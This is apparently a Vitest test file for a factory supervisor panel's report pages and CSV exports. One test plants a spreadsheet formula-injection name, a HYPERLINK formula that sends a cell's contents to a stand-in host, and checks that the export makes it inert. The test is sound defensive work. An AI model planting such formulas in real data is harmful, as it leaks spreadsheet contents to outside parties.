import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { factoryDay } from '../time';
import { opId, testServer, type TestServer } from '../test/helper';
import { DEMO_SUPERVISOR, seedDemoSupervisor } from './demo';

const APP = '/corte/api/mobile';
const PANEL = '/painel/api';

let s: TestServer;
let cookie = '';
let today = '';

beforeAll(async () => {
  s = await testServer();
  await seedDemoSupervisor(s.store, s.settings.demoPassword);
  const pre = await s.app.inject({ method: 'GET', url: `${PANEL}/session` });
  const res = await s.app.inject({
    method: 'POST',
    url: `${PANEL}/session`,
    headers: {
      cookie: pre.cookies.map((c) => `${c.name}=${c.value}`).join('; '),
      'x-csrf-token': pre.json().csrf,
    },
    payload: { login: DEMO_SUPERVISOR.login, password: s.settings.demoPassword },
  });
  expect(res.statusCode).toBe(200);
  cookie = res.cookies.map((c) => `${c.name}=${c.value}`).join('; ');
  today = factoryDay(s.settings.clock());
});
afterAll(async () => {
  await s.close();
});

const get = (url: string, withCookie = true) =>
  s.app.inject({ method: 'GET', url: PANEL + url, headers: withCookie ? { cookie } : {} });

interface Table {
  key: string;
  columns: { key: string; label: string }[];
  rows: Record<string, string | number | null>[];
}
const table = (body: { tables: Table[] }, key: string) => body.tables.find((t) => t.key === key)!;
const row = (t: Table, segment: string) => t.rows.find((r) => r['segment_key'] === segment)!;

describe('the insight pages', () => {
  it.each([
    '/insight/tempos',
    '/insight/fluxo',
    '/insight/tecido',
    '/insight/tempos.csv?table=etapas',
  ])('%s needs a panel session', async (url) => {
    expect((await get(url, false)).statusCode).toBe(401);
  });

  it.each([
    ['/insight/tempos?from=2026-02-30', 'from'],
    ['/insight/fluxo?from=2026-03-10&to=2026-03-01', 'to'],
    ['/insight/tecido?from=2024-01-01&to=2026-01-01', 'to'],
    ['/insight/tempos/os?segment=nada', 'segment'],
    ['/insight/tempos/os?segment=corte&by=turno', 'by'],
    ['/insight/fluxo.csv?table=nada', 'table'],
  ])('refuses %s in field %s', async (url, field) => {
    const res = await get(url);
    expect(res.statusCode).toBe(422);
    expect(Object.keys(res.json().errors)).toContain(field);
  });

  it('follows a cut made on the phone into the day’s times, its worker and the orders behind', async () => {
    const before = (await get(`/insight/tempos?from=${today}`)).json();
    const waiting = await s.store.db
      .selectFrom('jobs')
      .select(['id', 'revision', 'number'])
      .where('status', '=', 'aguardando_corte')
      .orderBy('id')
      .executeTakeFirstOrThrow();
    const phone = await s.auth('2001');
    const step = async (action: string, revision: number, checks: Record<string, boolean>) => {
      const res = await s.app.inject({
        method: 'POST',
        url: `${APP}/jobs/${waiting.id}/${action}`,
        headers: phone,
        payload: { revision, checks, operation_id: opId() },
      });
      expect(res.statusCode).toBe(200);
    };
    await step('start-cut', waiting.revision, { width: true, length: true, margin: true });
    // taken: the order is now open in cutting, not finished
    const mid = (await get(`/insight/tempos?from=${today}`)).json();
    expect(row(table(mid, 'etapas'), 'corte')['open']).toBe(
      Number(row(table(before, 'etapas'), 'corte')['open']) + 1,
    );
    await step('finish-cut', waiting.revision + 1, { project: true, sizes: true, cut: true });

    const after = (await get(`/insight/tempos?from=${today}`)).json();
    const cut = row(table(after, 'etapas'), 'corte');
    expect(cut['count']).toBe(Number(row(table(before, 'etapas'), 'corte')['count']) + 1);
    // the worker table adds up to the stage's figure
    const byWorker = table(after, 'colaborador').rows.filter((r) => r['segment_key'] === 'corte');
    expect(byWorker.reduce((n, r) => n + Number(r['count']), 0)).toBe(cut['count']);
    const carlos = byWorker.find((r) => r['name'] === 'Carlos Eduardo Souza')!;
    const behind = (
      await get(
        `/insight/tempos/os?from=${today}&segment=corte&by=worker&key=${String(carlos['group_key'])}`,
      )
    ).json();
    expect(behind.jobs.map((j: { number: string }) => j.number)).toContain(waiting.number);
    expect(behind.jobs.filter((j: { open: boolean }) => !j.open)).toHaveLength(
      Number(carlos['count']),
    );

    const flow = (await get(`/insight/fluxo?from=${today}`)).json();
    const day = table(flow, 'dia').rows.find((r) => r['stage_key'] === 'corte')!;
    expect(day['orders']).toBe(cut['count']);
  });

  it('exports a table as Brazilian CSV with formula-like names made inert', async () => {
    const cutter = await s.store.db
      .selectFrom('users')
      .select('id')
      .where('name', '=', 'Carlos Eduardo Souza')
      .executeTakeFirstOrThrow();
    await s.store.db
      .updateTable('users')
      .set({ name: '=HYPERLINK("http://x/?d="&A3;"Ana")' })
      .where('id', '=', cutter.id)
      .execute();
    try {
      const res = await get(`/insight/tempos.csv?from=${today}&table=colaborador`);
      expect(res.statusCode).toBe(200);
      expect(res.headers['content-type']).toMatch(/^text\/csv/);
      expect(res.headers['content-disposition']).toContain(`tempos-colaborador-${today}`);
      const text = res.rawPayload.toString('utf8');
      expect(text.startsWith('\uFEFFColaborador;Etapa;Concluídas;Mediana (min);')).toBe(true);
      const line = text.split('\r\n').find((l) => l.includes('HYPERLINK'))!;
      expect(line.startsWith(`"'=HYPERLINK(""http://x/?d=""&A3;""Ana"")"`)).toBe(true);
      // durations in minutes with a decimal comma
      expect(line).toMatch(/;Corte;\d+;\d+,\d;/);
    } finally {
      await s.store.db
        .updateTable('users')
        .set({ name: 'Carlos Eduardo Souza' })
        .where('id', '=', cutter.id)
        .execute();
    }
  });

  it('sets the rolls read beside the planned metres, and says what that cannot tell', async () => {
    const week = (await get(`/insight/tecido?from=${addDaysIso(today, -7)}&to=${today}`)).json();
    expect(week.note).toMatch(/um rolo lido não é um rolo gasto/);
    const lines = table(week, 'os').rows;
    expect(lines.length).toBeGreaterThan(0);
    // the demo's client 40 keeps no stock: no read figure, said why
    const counted = lines.filter((l) => String(l['client']).startsWith('40 '));
    expect(counted.length).toBeGreaterThan(0);
    for (const l of counted) {
      expect(l['read']).toBeNull();
      expect(l['note']).toBe('Cliente sem estoque digital');
    }
    for (const l of lines.filter((x) => x['read'] !== null))
      expect(l['difference']).toBeCloseTo(Number(l['read']) - Number(l['planned']), 2);
    const csv = (
      await get(`/insight/tecido.csv?from=${addDaysIso(today, -7)}&to=${today}&table=os`)
    ).rawPayload.toString('utf8');
    expect(csv.split('\r\n').filter(Boolean)).toHaveLength(lines.length + 1);
  });
});

function addDaysIso(day: string, n: number): string {
  const d = new Date(`${day}T00:00:00Z`);
  d.setUTCDate(d.getUTCDate() + n);
  return d.toISOString().slice(0, 10);
}
